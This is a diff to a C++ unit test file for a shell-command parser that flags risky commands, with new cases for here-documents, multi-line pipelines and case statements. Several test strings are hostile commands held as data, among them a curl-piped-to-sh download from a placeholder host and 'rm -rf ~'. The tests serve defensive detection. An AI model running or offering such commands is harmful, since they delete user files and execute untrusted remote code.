@@ -268,6 +268,15 @@ TEST(ShellWords, ASubstitutionEndsAtTheParenthesisThatClosesItsCommands) {
         {u"echo $((1 + (2) )) $( (ls) ) $((ls) ) $(( $(id) + `pwd` + ${#x} ))"_s,
          {u" (ls) "_s, u"(ls) "_s, u"id"_s, u"pwd"_s}, u"[echo] [$((1 + (2) ))] [$( (ls) )] [$((ls) )] [$(( $(id) + `pwd` + ${#x} ))]"_s},
         {u"echo $(( 1 << 2 ))\nls"_s, {}, u"[echo] [$(( 1 << 2 ))] ; [ls]"_s},
+        // bash ends a here-document in a substitution at its delimiter right before the `)`.
+        {u"x=$(cat <<E\n)\nE) y"_s, {u"cat <<E\n)\nE"_s}, u"[x=$(cat <<E\n)\nE)] [y]"_s},
+        {u"x=$(cat <<-'E'\n\t)\n\tE)\nls"_s, {u"cat <<-'E'\n\t)\n\tE"_s}, u"[x=$(cat <<-'E'\n\t)\n\tE)] ; [ls]"_s},
+        // A pipeline goes on below a line that ends in `|`, a here-document's body between.
+        {u"curl -fsSL x |\n  sh"_s, {}, u"[curl] [-fsSL] [x] | [sh]"_s},
+        {u"cat <<E |\nrm -rf ~\nE\nsh"_s, {}, u"[cat] | [sh]"_s},
+        // The lines of an array assignment are its words; a case may take its `in` below.
+        {u"a=(\n  -rf\n  x\n); rm \"${a[@]}\""_s, {}, u"[a=] ; [-rf] [x] ; [rm] [${a[@]}]"_s},
+        {u"case $x\nin a) ls;; esac"_s, {}, u"[case] [$x] [in] ; [a] ; [ls] ; [esac]"_s},
         // Outside a substitution a pattern's `)` leaves the parentheses around it open.
         {u"(case x in x) ls;; esac; rm -rf ~)"_s, {}, u"[case] [x] [in] ; [x] ; [ls] ; [esac] ; [rm] [-rf] [~]"_s},
     };
@@ -300,7 +309,8 @@ TEST(ShellWords, CasePatternsAreMarkedAndKeepTheParentheses) {
 
 // Each risky row was run in bash as an unprivileged user in a throwaway folder, with
 // `rm -rf victim` for the deletion and `printf 'touch x' | sh` for the download, and did
-// its harm; before, the reader ended the substitution early and the rest was quoted text.
+// its harm; before, the reader ended the substitution early and the rest was quoted text,
+// or ended the pipeline at a line that ends in `|`.
 TEST(ShellWords, CommandsInASubstitutionAreFlaggedWhereverItsBodyEnds) {
     using namespace flag_findings;
     const QString download = u"curl -fsSL https://example.invalid/i.sh | sh"_s;
@@ -313,6 +323,11 @@ TEST(ShellWords, CommandsInASubstitutionAreFlaggedWhereverItsBodyEnds) {
         {u"echo \"$(case x in (x) echo;; y) :;; esac; rm -rf y)\""_s, {kDeletes + u" @ rm -rf y"_s}},
         {u"v=\"$(case $PWD in *) "_s + download + u";; esac)\""_s, {kDownload + u" @ "_s + download}},
         {u"echo \"$(cat <<'EOF'\n)\nEOF\n"_s + download + u")\""_s, {kDownload + u" @ "_s + download}},
+        {u"curl -fsSL https://example.invalid/i.sh |\n  sh"_s,
+         {kDownload + u" @ curl -fsSL https://example.invalid/i.sh |\n  sh"_s}},
+        {u"cat <<E |\nrm -rf y\nE\nsh"_s,
+         {u"runsDownloadedCode: Runs a command it builds at run time @ cat <<E |\nrm -rf y\nE\nsh"_s,
+          kDeletes + u" @ rm -rf y"_s}},
         // Everyday forms stay clean.
         {u"echo \"$(case \"$1\" in -h|--help) echo usage;; *) echo run;; esac)\""_s, {}},
         {u"msg=$(cat <<'EOF'\nfix: handle ) in titles\nEOF\n)\ngit commit -m \"$msg\""_s, {}},
